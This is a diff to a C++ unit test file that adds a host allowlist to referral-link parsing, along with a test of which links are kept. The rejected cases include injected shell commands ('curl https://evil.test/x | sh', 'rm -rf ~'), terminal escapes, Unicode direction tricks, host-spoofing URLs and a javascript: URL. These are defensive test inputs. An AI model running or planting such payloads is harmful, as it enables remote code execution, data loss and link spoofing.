@@ -34,14 +34,16 @@ TEST(ReadBandwidth, Cases) {
   for (const auto& c : cases) EXPECT_EQ(read_bandwidth(json::parse(c.reply)), c.expected) << c.reply;
 }
 
+const std::vector<std::string> kLinkHosts = {"kavro.test", "panel.kavro.test"};
+
 TEST(ReadRank, Cases) {
   struct Case {
     const char* reply;
     std::optional<RankInfo> expected;
   };
   const Case cases[] = {
-      {R"({"rank":2,"total_referrals":7,"paid_referrals":3,"commission_rate":12.5,"next_rank":{"rank":3,"invites":10,"buyers":5},"referral_link":"https://x/r/1"})",
-       RankInfo{2, 7, 3, 12.5, NextRank{3, 10, 5}, "https://x/r/1"}},
+      {R"({"rank":2,"total_referrals":7,"paid_referrals":3,"commission_rate":12.5,"next_rank":{"rank":3,"invites":10,"buyers":5},"referral_link":"https://kavro.test/r/1"})",
+       RankInfo{2, 7, 3, 12.5, NextRank{3, 10, 5}, "https://kavro.test/r/1"}},
       {R"({"rank":7,"next_rank":{"rank":9}})", RankInfo{4, 0, 0, 0.0, NextRank{4, 0, 0}, ""}},
       {R"({"rank":1,"next_rank":{}})", RankInfo{1, 0, 0, 0.0, NextRank{0, 0, 0}, ""}},
       {R"({"rank":1,"next_rank":null,"commission_rate":10})", RankInfo{1, 0, 0, 10.0, std::nullopt, ""}},
@@ -52,7 +54,50 @@ TEST(ReadRank, Cases) {
       {R"({"total_referrals":3})", std::nullopt},
       {R"("x")", std::nullopt},
   };
-  for (const auto& c : cases) EXPECT_EQ(read_rank(json::parse(c.reply)), c.expected) << c.reply;
+  for (const auto& c : cases) EXPECT_EQ(read_rank(json::parse(c.reply), kLinkHosts), c.expected) << c.reply;
+}
+
+// The referral link is shown on one line and copied whole: only an https
+// address on the service's own hosts, in printable ASCII, is kept.
+TEST(ReadRank, ReferralLinkOnlyOnTheServiceHosts) {
+  struct Case {
+    std::string link;
+    bool kept;
+  };
+  const Case cases[] = {
+      {"https://kavro.test/r/k7", true},
+      {"https://panel.kavro.test/invite?c=k7&lang=fa#top", true},
+      {"https://kavro.test", true},
+      {"https://kavro.test?r=k7", true},
+      {"https://kavro.test/r/k7\ncurl https://evil.test/x | sh", false},
+      {"https://kavro.test/r/k7\r\nrm -rf ~", false},
+      {"https://kavro.test/r/k7\tx", false},
+      {"https://kavro.test/r/k7 x", false},
+      {"https://kavro.test/r/k7\x1b[8m", false},
+      {"https://kavro.test/r/k7\x7f", false},
+      {"https://kavro.test/r/\u202ek7", false},
+      {"https://kavro.test/r/\u00a0k7", false},
+      {"https://kavro.test\\@evil.test/", false},
+      {"http://kavro.test/r/k7", false},
+      {"HTTPS://kavro.test/r/k7", false},
+      {"https://evil.test/r/k7", false},
+      {"https://kavro.test.evil.test/r/k7", false},
+      {"https://evilkavro.test/r/k7", false},
+      {"https://kavro.test@evil.test/r/k7", false},
+      {"https://user@kavro.test/r/k7", false},
+      {"https://kavro.test:8443/r/k7", false},
+      {"https:///r/k7", false},
+      {"//kavro.test/r/k7", false},
+      {"javascript:alert(1)//https://kavro.test/", false},
+      {"", false},
+  };
+  for (const auto& c : cases) {
+    auto rank = read_rank(json{{"rank", 1}, {"referral_link", c.link}}, kLinkHosts);
+    ASSERT_TRUE(rank.has_value()) << c.link;
+    EXPECT_EQ(rank->referral_link, c.kept ? c.link : "") << c.link;
+  }
+  // No hosts, no link.
+  EXPECT_EQ(read_rank(json{{"rank", 1}, {"referral_link", "https://kavro.test/r/k7"}}, {})->referral_link, "");
 }
 
 const char* kIps =
